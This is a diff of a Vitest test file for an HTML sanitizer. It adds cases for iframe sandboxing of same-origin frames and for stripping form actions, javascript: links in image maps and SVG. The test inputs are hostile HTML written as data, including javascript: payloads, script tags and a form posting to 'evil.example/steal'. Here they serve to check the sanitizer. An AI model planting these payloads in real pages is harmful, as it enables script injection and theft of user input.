@@ -1,7 +1,13 @@
 // @vitest-environment jsdom
 import { describe, expect, it } from 'vitest';
 import { prepareContent } from './HtmlContent';
-import { IFRAME_SANDBOX, sanitizeHtml, sanitizeHtmlDocument } from './sanitize';
+import {
+  IFRAME_SANDBOX,
+  SAME_ORIGIN_IFRAME_SANDBOX,
+  sanitizeHtml,
+  sanitizeHtmlDocument,
+  sharesAppOrigin,
+} from './sanitize';
 import { responsveHTML } from './text';
 
 /** Everything in the sanitized tree that could run code or leave the app. */
@@ -19,10 +25,14 @@ function executableParts(fragment: DocumentFragment): string[] {
       if (value.startsWith('data:') && !(tag === 'img' && name === 'src' && value.startsWith('data:image/'))) {
         found.push(`${tag}[${name}=data:]`);
       }
+      if (['action', 'formaction', 'formtarget'].includes(name)) found.push(`${tag}[${name}]`);
     }
     if (tag === 'iframe') {
-      if (el.getAttribute('sandbox') !== IFRAME_SANDBOX) found.push('iframe without sandbox');
-      if (!(el.getAttribute('src') ?? '').startsWith('https://')) found.push('iframe not https');
+      const src = el.getAttribute('src') ?? '';
+      const sandbox = el.getAttribute('sandbox');
+      const expected = sharesAppOrigin(src) ? SAME_ORIGIN_IFRAME_SANDBOX : IFRAME_SANDBOX;
+      if (sandbox !== expected) found.push(`iframe sandbox "${sandbox}"`);
+      if (!src.startsWith('https://') && !sharesAppOrigin(src)) found.push('iframe not https');
     }
   }
   return found;
@@ -41,6 +51,12 @@ describe('sanitizeHtmlDocument', () => {
     { name: 'svg with script and handler', html: '<svg><script>window.pwned=1</script><circle onload="window.pwned=1" r="4"/></svg>', kept: '<circle' },
     { name: 'svg link to javascript', html: '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', kept: '<text>x</text>' },
     { name: 'form posting away', html: '<form action="javascript:alert(1)"><button formaction="javascript:alert(1)">go</button></form>', kept: 'go' },
+    { name: 'form posting to another site', html: '<form action="https://evil.example/steal" method="post" target="_top"><input name="q"><button formaction="https://evil.example/b" formtarget="_top">go</button></form>', kept: '<input name="q">' },
+    { name: 'image map area to javascript', html: '<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:alert(1)"></map>', kept: '<area' },
+    { name: 'image map area to a site stays a link', html: '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://site.example/"></map>', kept: 'href="https://site.example/"' },
+    { name: 'svg link with href', html: '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>', kept: '<text>x</text>' },
+    { name: 'frame of the app itself on Android', html: '<iframe src="https://localhost/index.html"></iframe>', kept: `sandbox="${SAME_ORIGIN_IFRAME_SANDBOX}"` },
+    { name: 'frame of the page\'s own origin', html: `<iframe src="${window.location.origin}/x"></iframe>`, kept: `sandbox="${SAME_ORIGIN_IFRAME_SANDBOX}"` },
     { name: 'meta refresh and base', html: '<meta http-equiv="refresh" content="0;url=https://evil"><base href="https://evil/"><p>x</p>', kept: '<p>x</p>' },
     { name: 'object and embed', html: '<object data="https://evil/x.swf"></object><embed src="https://evil/x"><p>x</p>', kept: '<p>x</p>' },
     { name: 'inline image stays', html: '<img src="data:image/png;base64,iVBORw0KGgo=">', kept: 'data:image/png' },
@@ -57,6 +73,7 @@ describe('sanitizeHtmlDocument', () => {
     const out = sanitizeHtml('<iframe width="560" height="315" src="https://video.example/embed/1" allowfullscreen></iframe>');
     expect(out).toContain(`sandbox="${IFRAME_SANDBOX}"`);
     expect(out).toContain('width="560"');
+    expect(out).toContain('allowfullscreen');
   });
 
   it('keeps the page style sheet of a wrapped post, and the post', () => {
